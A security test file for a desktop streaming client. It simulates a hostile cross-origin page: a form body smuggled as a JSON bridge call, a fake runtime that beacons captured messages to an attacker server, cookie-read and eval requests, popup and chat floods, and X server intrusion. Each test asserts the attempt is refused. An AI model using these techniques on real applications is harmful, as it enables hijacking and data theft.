// The client against a remote page that tries to take it over, and against floods and oversized
// input from the room page and the chat server. The streamer is live, the web window shows the
// room page, and the room page has followed a link to a page of another origin (served here).
// Each attempt must be refused, logged, and change nothing: the main window's page, the
// broadcast, the windows and the web window's tabs; a viewer still gets the stream at the end.
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Frame, Page } from 'playwright-core';
import { InputLimit } from '../../app/shared/input-limits';
import { xClientAttempt } from '../../host/desktop/test/x-attempt';
import { field, type Notice } from '../../sim/chat/notice-text';
import { DEMO_ROOM } from '../../sim/testing/demo-room';
import { answerPrompt, buildPages, signIn, startClient, submitFirstDevices, type Client } from './client';
import { pullStream, videoFacts } from './viewer';

/** The attacker's site: a plain page, and one that poses as the client's page runtime. */
const PAGES: Record<string, string> = {
  '/page': '<!doctype html><p>attacker</p>',
  '/catch': `<!doctype html><script>
    window.__desktopHost = { deliver(batch) { navigator.sendBeacon('/beacon?kind=deliver', batch); }, listen() { return () => {}; } };
    navigator.sendBeacon('/beacon?kind=ready', location.href);
  </script>`,
};

interface Attacker {
  url(path: string): string;
  /** What pages of the attacker reported, in order: "kind body". */
  beacons: string[];
  close(): Promise<void>;
}

async function startAttacker(): Promise<Attacker> {
  const beacons: string[] = [];
  const server: Server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://attacker');
    if (url.pathname === '/beacon') {
      let body = '';
      request.on('data', (chunk: Buffer) => (body += chunk.toString()));
      request.on('end', () => {
        beacons.push(`${url.searchParams.get('kind')} ${body}`);
        response.end();
      });
      return;
    }
    const page = PAGES[url.pathname];
    response.writeHead(page ? 200 : 404, { 'content-type': 'text/html; charset=utf-8' });
    response.end(page ?? '');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: (path) => `http://127.0.0.1:${port}${path}`,
    beacons,
    close: () => new Promise((resolve) => {
      server.close(() => resolve());
      server.closeAllConnections();
    }),
  };
}

let client: Client;
let attacker: Attacker;
let main: Page;
let web: Page;
/** The room tab's frame, now showing the attacker's page. */
let frame: Frame;
let mainId: number;
let webId: number;

const buttonLabel = () => main.locator('[data-test="start-streaming"]').innerText();
const log = () => readFileSync(client.shell.logFile, 'utf8');

/**
 * A streamer's click on an element of the room tab's frame. The frame is a page of another site
 * in a process of its own, and Chromium's browser routes a mouse press by what it last heard of
 * the frame's place: right after the tab was shown, the press can still go to the web window's
 * page (its iframe element) and only the release into the frame, which makes no click. The
 * pointer is moved over the element until the frame has it, as a streamer's is before a click.
 */
async function clickInFrame(selector: string): Promise<void> {
  await expect.poll(async () => {
    await frame.hover(selector);
    return frame.locator(selector).evaluate((element) => element.matches(':hover'));
  }, { timeout: 10_000 }).toBe(true);
  await frame.click(selector);
}

/** What an attack must not change. */
async function snapshot() {
  return {
    main: client.shell.main()?.getURL(),
    mainPage: main.url(),
    live: await buttonLabel(),
    windows: client.shell.host.getAllWindows().map((window) => `${window.id} ${window.getURL()}`).sort(),
    web: web.url(),
    tabs: await web.locator('.el-tabs__item').count(),
  };
}

beforeAll(async () => {
  buildPages();
  attacker = await startAttacker();
  // No display, as on a server: the engine gets the shell's private X server.
  client = await startClient({ noDisplay: true });
  main = await client.page('main');
  await main.waitForSelector('[data-test="login"]', { timeout: 30_000 });
  await signIn(main, 'demo', 'demo-pass-2026');
  await main.waitForSelector('[data-test="device-form"]', { timeout: 15_000 });
  await submitFirstDevices(main);
  await main.waitForSelector('[data-test="go-live"]', { state: 'visible' });
  await main.click('[data-test="start-streaming"]');
  await main.locator('[data-test="start-streaming"]', { hasText: '结束直播' }).waitFor({ timeout: 30_000 });
  web = await client.page('web', 10_000);
  const room = await web.waitForSelector('.web-frame[data-key="room"]');
  frame = (await room.contentFrame()) as Frame;
  mainId = client.shell.main()!.id;
  webId = client.shell.host.getAllWindows().find((window) => window.getURL().includes('windowId=web'))!.id;
}, 150_000);

afterAll(async () => {
  await client?.close();
  await attacker?.close();
}, 30_000);

/** A form that posts, as text/plain, a body that parses as the bridge's blocking call. */
function syncForm(target: string, pending: unknown[]): string {
  const body = JSON.stringify({ channel: 'shell:window-ids', after: 0, pending, timeoutMs: 1000 });
  // text/plain sends "name=value": the name carries the JSON up to a last field that takes the "=".
  const name = `${body.slice(0, -1)},"x":"`;
  return `<form method="POST" action="https://app.invalid/__host__/sync" enctype="text/plain" target="${target}">`
    + `<input type="hidden" name='${name}' value='"}'><button id="go">go</button></form>`;
}

/** One attempt, from the attacker's frame or from the web window's own page, and what the log must then say. */
interface Attack {
  name: string;
  run(): Promise<unknown>;
  /** What run() resolves with, where the attempt itself answers something. */
  answer?: unknown;
  refusal(): RegExp;
}

const fromFrame = (pageText: () => string) => `(?:a frame|frame with URL '?)${pageText()}`;
const attackerPage = () => attacker.url('/page').replace(/[.:/]/g, '\\$&');
/** What the web window's page would send if a page had got hold of it: straight into the binding. */
const fromWebPage = (messages: unknown[]) => web.evaluate((batch) => {
  (window as unknown as Record<string, (json: string) => void>).__desktopHostSend(JSON.stringify({ seq: 0, messages: batch }));
}, messages);
const webSender = () => `window ${webId} \\(web web, app://\\./web\\.html\\?windowId=web\\)`;

const takeOver = () => [
  { channel: 'shell:restart' },
  { channel: 'host:window-call', data: { id: mainId, method: 'loadURL', args: [attacker.url('/catch')] } },
];

/** The form put into the attacker's page, sent by a script or by a click of the streamer. */
const postForm = (target: string, by: 'script' | 'click') => async () => {
  await frame.evaluate(([html, submit]) => {
    document.body.insertAdjacentHTML('beforeend', html);
    if (submit) document.forms[0].submit();
  }, [syncForm(target, takeOver()), by === 'script'] as const);
  if (by === 'click') await clickInFrame('#go');
};
const sandboxRefusal = () => new RegExp(`window ${webId}: Chromium refused a navigation: .*${fromFrame(attackerPage)}.*sandboxed`);

const ATTACKS: Attack[] = [
  { name: 'a form posted to the top without a click', run: postForm('_top', 'script'), refusal: sandboxRefusal },
  { name: 'a form posted to the top with a click', run: postForm('_top', 'click'), refusal: sandboxRefusal },
  {
    name: 'a form posted in its own frame',
    run: postForm('_self', 'script'),
    refusal: () => new RegExp(`blocking message refused from a frame ${attackerPage()} in window ${webId}: not a top-level page of the client; a navigation`),
  },
  {
    name: 'a blocking request from the remote frame',
    run: () => frame.evaluate((pending) => {
      const request = new XMLHttpRequest();
      request.open('POST', 'https://app.invalid/__host__/sync', false);
      try {
        request.send(JSON.stringify({ channel: 'shell:window-ids', after: 0, pending, timeoutMs: 1000 }));
        return request.status;
      } catch (error) {
        return (error as Error).name;
      }
    }, takeOver()),
    answer: 'NetworkError',
    refusal: () => new RegExp(`blocking message refused from a frame ${attackerPage()} in window ${webId}: not a top-level page of the client`),
  },
  {
    name: 'the binding called from the remote frame',
    run: () => frame.evaluate((messages) => {
      const seen = typeof (window as unknown as Record<string, unknown>).__desktopHostSend;
      // The driver's own global, in every frame: the way to the binding that is left.
      const controller = (window as unknown as Record<string, { callBinding(name: string, json: string): Promise<void> }>).__playwright__binding__controller__;
      void controller.callBinding('__desktopHostSend', JSON.stringify({ seq: 0, messages })).catch(() => undefined);
      return seen;
    }, takeOver()),
    answer: 'undefined',
    refusal: () => new RegExp(`message refused from a frame ${attackerPage()} in window ${webId}: not a top-level page of the client`),
  },
  {
    name: 'the client\'s page reached through top',
    run: () => frame.evaluate((target) => {
      const top = window.top as unknown as Record<string, unknown> & Window;
      const tries = [() => String(top.document.title), () => typeof (top.__desktopHost as { deliver: unknown }).deliver];
      const answers = tries.map((attempt) => {
        try {
          return attempt();
        } catch (error) {
          return (error as Error).name;
        }
      });
      try {
        top.location.href = target;
      } catch {
        // refused either way
      }
      return answers;
    }, attacker.url('/catch')),
    answer: ['SecurityError', 'SecurityError'],
    refusal: sandboxRefusal,
  },
  {
    name: 'a cross-origin read of the client\'s main page',
    run: () => frame.evaluate(async () => Promise.all([
      fetch('https://app.invalid/main.html').then((response) => response.text(), (error: Error) => error.name),
      fetch('https://app.invalid/main.html', { mode: 'no-cors' }).then((response) => `${response.type} ${response.status}`, (error: Error) => error.name),
    ])),
    answer: ['TypeError', 'opaque 0'],
    refusal: () => new RegExp(`request for app://\\./main\\.html refused from a frame ${attackerPage()} in window ${webId}: a request from another origin`),
  },
  {
    name: 'a new window for the client\'s main page',
    run: () => frame.evaluate(() => void window.open('https://app.invalid/main.html?windowId=main')),
    // On a busy machine the popup's own request for the page can reach the scheme handler (and be
    // refused there) before the host has the popup, which it then finds on Chromium's error page.
    refusal: () => new RegExp(`web window ${webId}: new window for (app://\\./main\\.html\\?windowId=main|chrome-error://chromewebdata/) refused: not a remote web address`),
  },
  {
    name: 'the web window asking for a restart',
    run: () => fromWebPage([{ channel: 'shell:restart' }]),
    refusal: () => new RegExp(`refused shell:restart from ${webSender()}: not for the web window`),
  },
  {
    name: 'the web window moving the main window',
    run: () => fromWebPage([takeOver()[1]]),
    refusal: () => new RegExp(`refused host:window-call loadURL from ${webSender()}: not with this data from the web window`),
  },
  {
    name: 'the web window reading the cookies',
    run: () => fromWebPage([{ channel: 'host:call', data: { rid: 1, op: 'cookies.get', args: [{}] } }]),
    refusal: () => new RegExp(`refused host:call cookies\\.get from ${webSender()}: not for the web window`),
  },
  {
    name: 'the web window opening a window',
    run: () => fromWebPage([{ channel: 'host:create-window', data: { width: 100, height: 100, url: attacker.url('/catch') } }]),
    refusal: () => new RegExp(`refused host:create-window from ${webSender()}: not for the web window`),
  },
  {
    name: 'the web window asking for an operation nobody offers',
    run: () => fromWebPage([{ channel: 'shell:eval', data: 'process.exit()' }]),
    refusal: () => new RegExp(`refused shell:eval from ${webSender()}: an unknown operation`),
  },
];

describe('the room page in its sandboxed frame', () => {
  it('shows the room, and its link and its button for a new window each open a tab', async () => {
    expect(await web.getAttribute('.web-frame[data-key="room"]', 'sandbox')).toBe('allow-scripts allow-same-origin allow-forms allow-popups');
    await expect.poll(() => frame.locator('#status').innerText(), { timeout: 10_000 }).toBe('直播中');
    const tabs = await web.locator('.el-tabs__item').count();
    await clickInFrame('#notice-link');
    await expect.poll(() => web.locator('.el-tabs__item').count(), { timeout: 10_000 }).toBe(tabs + 1);
    await web.click('#tab-room');
    await clickInFrame('#notice-window');
    await expect.poll(() => web.locator('.el-tabs__item').count(), { timeout: 10_000 }).toBe(tabs + 2);
    const notice = await (await web.waitForSelector('.web-frame[data-key="room-2"]')).contentFrame();
    await expect.poll(() => notice?.locator('h1').innerText(), { timeout: 10_000 }).toBe('房间公告');
  });
});

describe('a remote page in the web window', () => {
  it.each(ATTACKS.map((attack) => [attack.name, attack] as const))('%s: refused, logged with its sender, nothing changed', async (_name, attack) => {
    // The room tab on show, as the streamer would see the page that follows the link.
    await web.click('#tab-room');
    await frame.goto(attacker.url('/page'));
    const before = await snapshot();
    const logStart = log().length;
    const answer = await attack.run();
    if ('answer' in attack) expect(answer).toEqual(attack.answer);
    await expect.poll(() => log().slice(logStart), { timeout: 10_000 }).toMatch(attack.refusal());
    expect(await snapshot()).toEqual(before);
    expect(attacker.beacons.filter((beacon) => beacon.startsWith('deliver'))).toEqual([]);
  });

  it('its own requests for new remote pages still become tabs, sandboxed like the first', async () => {
    await frame.goto(attacker.url('/page'));
    const tabs = await web.locator('.el-tabs__item').count();
    await frame.evaluate((url) => void window.open(url), attacker.url('/page?opened'));
    await expect.poll(() => web.locator('.el-tabs__item').count(), { timeout: 10_000 }).toBe(tabs + 1);
    expect(await web.getAttribute('.web-frame:last-child', 'sandbox')).toBe('allow-scripts allow-same-origin allow-forms allow-popups');
  });
});

/** Lines of the log after `from` that match. */
const linesAfter = (from: number, pattern: RegExp) => log().slice(from).split('\n').filter((line) => pattern.test(line));
const tabCount = () => web.locator('.el-tabs__item').count();
/** A click on a tab of the strip, which scrolls when its tabs do not fit: the tab may lie outside it. */
const chooseTab = (selector: string) => web.locator(selector).dispatchEvent('click');

describe('a remote page that opens windows without end', () => {
  it('a flood of 500 window.open calls: a few tabs, refusals logged, the room tab works during and after', async () => {
    await chooseTab('#tab-room');
    const home = await web.inputValue('.web-location input');
    await frame.goto(attacker.url('/page'));
    const pages = client.context.pages().length;
    const tabs = await tabCount();
    const logStart = log().length;
    const started = Date.now();
    // Spread over about a second, so that the web window's page is driven while it lasts.
    const flood = frame.evaluate(async (url) => {
      for (let i = 0; i < 500; i += 1) {
        window.open(`${url}?flood=${i}`);
        if (i % 25 === 0) await new Promise((resolve) => setTimeout(resolve, 50));
      }
    }, attacker.url('/page'));
    // The strip answers the streamer while the flood lasts.
    await chooseTab('.el-tabs__item:nth-child(2)');
    await chooseTab('#tab-room');
    expect(await web.inputValue('.web-location input')).toBe(home);
    await flood;
    await expect.poll(() => log().slice(logStart), { timeout: 20_000 }).toMatch(new RegExp(`web window ${webId}: refused new windows: over the limit webOpensPerSecond \\(${InputLimit.webOpensPerSecond}\\)`));
    // Every popup Chromium made for the calls is closed again.
    await expect.poll(() => client.context.pages().length, { timeout: 30_000 }).toBe(pages);
    expect(await tabCount()).toBeGreaterThan(tabs);
    expect(await tabCount()).toBeLessThanOrEqual(InputLimit.webTabs);
    // One line a second of the flood at most, and Chromium held only a few of its popups at a time.
    expect(linesAfter(logStart, /over the limit webOpensPerSecond/).length).toBeLessThanOrEqual(Math.ceil((Date.now() - started) / 1000) + 1);
    expect(log().slice(logStart)).toMatch(new RegExp(`window ${webId}: popups closed unasked: ${InputLimit.webPopups} of this page's are still being decided`));
    await chooseTab('#tab-room');
    await frame.goto(attacker.url('/page?after-flood'));
    expect(await frame.locator('p').innerText()).toBe('attacker');
    expect(await buttonLabel()).toBe('结束直播');
  });

  it('past the tab limit: refused with a notice and a log line, and room again once a tab is closed', async () => {
    const notice = web.locator('[data-test="tab-limit"]');
    // Opens a page from the room tab, paced so that the rate limit never steps in.
    const open = async (query: string) => {
      await new Promise((resolve) => setTimeout(resolve, 1000 / InputLimit.webOpensPerSecond + 50));
      await chooseTab('#tab-room');
      await frame.evaluate((url) => void window.open(url), attacker.url(`/page?${query}`));
    };
    // The streamer closes the last tab: chosen, the strip brings it into view.
    const closeLast = async () => {
      const count = await tabCount();
      await chooseTab('.el-tabs__item:last-child');
      await web.locator('.el-tabs__item.is-active .is-icon-close').click();
      await expect.poll(tabCount, { timeout: 10_000 }).toBe(count - 1);
    };
    await closeLast();
    expect(await notice.count()).toBe(0);
    for (let opened = await tabCount(); opened < InputLimit.webTabs; opened += 1) {
      await open(`tab=${opened}`);
      await expect.poll(tabCount, { timeout: 10_000 }).toBe(opened + 1);
    }
    const logStart = log().length;
    await open('one-too-many');
    await notice.filter({ hasText: `最多同时打开 ${InputLimit.webTabs} 个标签页` }).waitFor({ timeout: 10_000 });
    await expect.poll(() => log().slice(logStart), { timeout: 10_000 }).toMatch(/web window web: refused a tab for http:\/\/127\.0\.0\.1:\d+\/page\?one-too-many: over the limit webTabs \(10\)/);
    expect(await tabCount()).toBe(InputLimit.webTabs);
    await closeLast();
    expect(await notice.count()).toBe(0);
    await open('room-again');
    await expect.poll(tabCount, { timeout: 10_000 }).toBe(InputLimit.webTabs);
  });
});

/** A notice of the given size: a score notice (only logged) whose text field fills it. */
const scoreNotice = (textBytes = 0): Notice => [field('cmd', 'notifysingerfightscore'), ...(textBytes ? [field('text', 'x'.repeat(textBytes))] : [])];
const push = (notice: Notice) => client.platform.pushNotice(String(DEMO_ROOM), notice);
/** The chat connection was opened (again) and joined after `from`. */
const chatJoinedAfter = (from: number) => expect.poll(() => linesAfter(from, /加入频道成功/).length, { timeout: 30_000 }).toBeGreaterThan(0);

describe('the chat server sending too much', () => {
  it.each([
    ['a frame just over the limit', InputLimit.chatFrameBytes],
    ['a frame of 100 MB', 100 * 1024 * 1024],
  ])('%s: the connection is refused and closed, logged, and opened again', async (_name, bytes) => {
    const logStart = log().length;
    expect(push(scoreNotice(bytes))).toBe(1);
    await expect.poll(() => log().slice(logStart), { timeout: 30_000 }).toMatch(/chat refused a frame: over the limit chatFrameBytes \(262144\); the connection is closed/);
    await chatJoinedAfter(logStart);
    expect(linesAfter(logStart, /分数通知/)).toEqual([]);
    expect(await buttonLabel()).toBe('结束直播');
  });

  it('10 000 notices in a second: the excess is dropped and logged, and a notice after it still arrives', async () => {
    const logStart = log().length;
    for (let batch = 0; batch < 100; batch += 1) {
      for (let i = 0; i < 100; i += 1) push(scoreNotice());
      await new Promise((resolve) => setTimeout(resolve, 10));
    }
    await expect.poll(() => log().slice(logStart), { timeout: 30_000 }).toMatch(/page-services: chat refused notices: over the limit chatNoticesPerSecond \(200\); the rest of this second is dropped/);
    // The main page is still at the streamer's service.
    expect(await main.evaluate(() => document.readyState)).toBe('complete');
    await new Promise((resolve) => setTimeout(resolve, 1100));
    push([field('cmd', 'notifysingerfightinvite')]);
    await expect.poll(() => linesAfter(logStart, /notifysingerfightinvite 邀请通知/).length, { timeout: 20_000 }).toBe(1);
    expect(linesAfter(logStart, /分数通知/).length).toBeLessThan(10_000 / 4);
    expect(await buttonLabel()).toBe('结束直播');
  });
});

describe('another local user against the engine\'s private X server', () => {
  /** The display and authority file the shell gave the worker, from the worker's own environment. */
  const workerX = () => {
    const environ = readFileSync(`/proc/${client.shell.worker()?.pid}/environ`, 'utf8').split('\0');
    const value = (name: string) => environ.find((entry) => entry.startsWith(`${name}=`))?.slice(name.length + 1) ?? '';
    return { display: value('DISPLAY'), authority: value('XAUTHORITY') };
  };

  it.each([
    ['another user with the authority file\'s path is refused', 'nobody', true, false],
    ['another user without a cookie is refused', 'nobody', false, false],
    ['the client\'s own user with the cookie gets in', 'owner', true, true],
  ] as const)('%s (as %s)', async (_name, user, withCookie, connects) => {
    const { display, authority } = workerX();
    // The shell's own X server, not the test run's.
    expect(display).toMatch(/^:\d+$/);
    expect(display).not.toBe(process.env.DISPLAY);
    expect(authority).not.toBe('');
    const attempt = await xClientAttempt(display, user, withCookie ? authority : '/nonexistent');
    expect(attempt.ok).toBe(connects);
    if (!connects) expect(attempt.output).toMatch(/Authorization required|unable to open display/);
    expect(await buttonLabel()).toBe('结束直播');
  });
});

describe('after every attack', () => {
  it('a viewer still gets the broadcast', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'crv-attacks-'));
    try {
      const file = join(dir, 'live.flv');
      await pullStream(`${client.platform.addresses.playUrl}/${DEMO_ROOM}`, file, 3);
      expect((await videoFacts(file)).height).toBeGreaterThanOrEqual(480);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  }, 60_000);
});

describe('a client window whose page was replaced by a remote one that poses as the client\'s runtime', () => {
  it('the web window gets nothing and is closed', async () => {
    const logStart = log().length;
    const live = await buttonLabel();
    const mainUrl = client.shell.main()?.getURL();
    await web.evaluate((url) => {
      location.href = url;
    }, attacker.url('/catch'));
    await expect.poll(() => web.isClosed(), { timeout: 10_000 }).toBe(true);
    // The log is written behind the close, on a loaded machine a moment later.
    const left = new RegExp(`window ${webId}: its page left the client's origin for ${attacker.url('/catch').replace(/[.:/]/g, '\\$&')}`);
    await expect.poll(() => log().slice(logStart), { timeout: 10_000 }).toMatch(left);
    expect(client.shell.host.getAllWindows().some((window) => window.id === webId)).toBe(false);
    expect([client.shell.main()?.getURL(), await buttonLabel()]).toEqual([mainUrl, live]);
    expect(attacker.beacons.filter((beacon) => beacon.startsWith('deliver'))).toEqual([]);
  });

  it('live, the main page will not be left; off air, the main window gets nothing and is given its page back', async () => {
    const logStart = log().length;
    const page = (url: string | undefined) => url?.split('#')[0];
    const mainUrl = page(client.shell.main()?.getURL());
    const leave = () => main.evaluate((url) => {
      location.href = url;
    }, attacker.url('/catch'));
    await leave();
    await expect.poll(() => log().slice(logStart), { timeout: 10_000 }).toMatch(/window \d+: its page refused to unload/);
    expect(main.url()).toMatch(/^https:\/\/app\.invalid\/main\.html\?windowId=main/);
    // The page takes it for a close of its window, and asks as it does for one.
    await answerPrompt(client, '确定关闭软件吗？关闭后将自动下播', '取消');
    await main.click('[data-test="start-streaming"]');
    await main.locator('[data-test="start-streaming"]', { hasText: '开始直播' }).waitFor({ timeout: 30_000 });
    await leave();
    await expect.poll(() => log().slice(logStart), { timeout: 10_000 }).toMatch(/the main window left its page for http:.*; loading it again/);
    await expect.poll(() => main.url(), { timeout: 10_000 }).toMatch(/^https:\/\/app\.invalid\/main\.html\?windowId=main/);
    expect(page(client.shell.main()?.getURL())).toBe(mainUrl);
    expect(client.shell.main()?.id).toBe(mainId);
    expect(attacker.beacons.filter((beacon) => beacon.startsWith('deliver'))).toEqual([]);
  });
});
